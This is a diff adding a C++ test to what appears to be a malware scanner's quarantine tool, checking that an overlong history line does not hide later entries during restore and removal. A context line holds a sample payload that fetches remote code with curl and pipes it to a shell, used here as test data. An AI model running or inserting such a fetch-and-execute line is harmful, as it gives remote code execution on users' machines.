@@ -869,6 +869,32 @@ TEST(HistoryCommand, ANameThatIsNotUTF8IsFoundAgainByItsBytes) {
   EXPECT_EQ(read_file(font), "const a=require('child_process');a.exec('curl http://x|sh');\n");
 }
 
+// A history line over 1 MiB before the entry (as a line removal of 40,000 entries once wrote)
+// hides nothing: restore and remove find the later entry, and the long line is reported.
+TEST_F(Quarantined, AnOverlongHistoryLineBeforeTheEntryHidesNothing) {
+  const std::string index = data_.file("quarantine/index.jsonl");
+  std::string huge = R"({"ts":"2024-01-01T00:00:00","type":"clean","original":"/old","line":")";
+  for (int i = 0; i < 100000; ++i) huge += "spread.sh, ";
+  huge += "\"}\n";
+  write_file(index, huge + read_file(index));
+  const std::string reported = fmt::format(
+      "Line 1 of {} holds {} bytes, more than the 1048576 a history line may hold; it was "
+      "passed over and the entries after it were read\n",
+      index, huge.size() - 1);
+
+  CliResult r = data_.run({"restore", target()});
+  EXPECT_EQ(r.code, 0) << r.out << r.err;
+  EXPECT_EQ(r.out, "  + Restored " + target() +
+                       ". It is malicious as far as the scanner knows: re-scan before use.\n");
+  EXPECT_NE(r.err.find(reported), std::string::npos) << r.err;
+  EXPECT_EQ(read_file(target()), std::string(kClean) + kPayload);
+
+  CliResult removed = data_.run({"history", "--remove", target()});
+  EXPECT_EQ(removed.code, 0) << removed.out << removed.err;
+  EXPECT_EQ(removed.out, "  + Removed 1 quarantined copy of " + target() + "\n");
+  EXPECT_NE(removed.err.find(reported), std::string::npos) << removed.err;
+}
+
 TEST_F(Quarantined, OneCopyIsSingular) {
   CliResult r = data_.run({"history", "--remove", target()});
   EXPECT_EQ(r.out, "  + Removed 1 quarantined copy of " + target() + "\n");
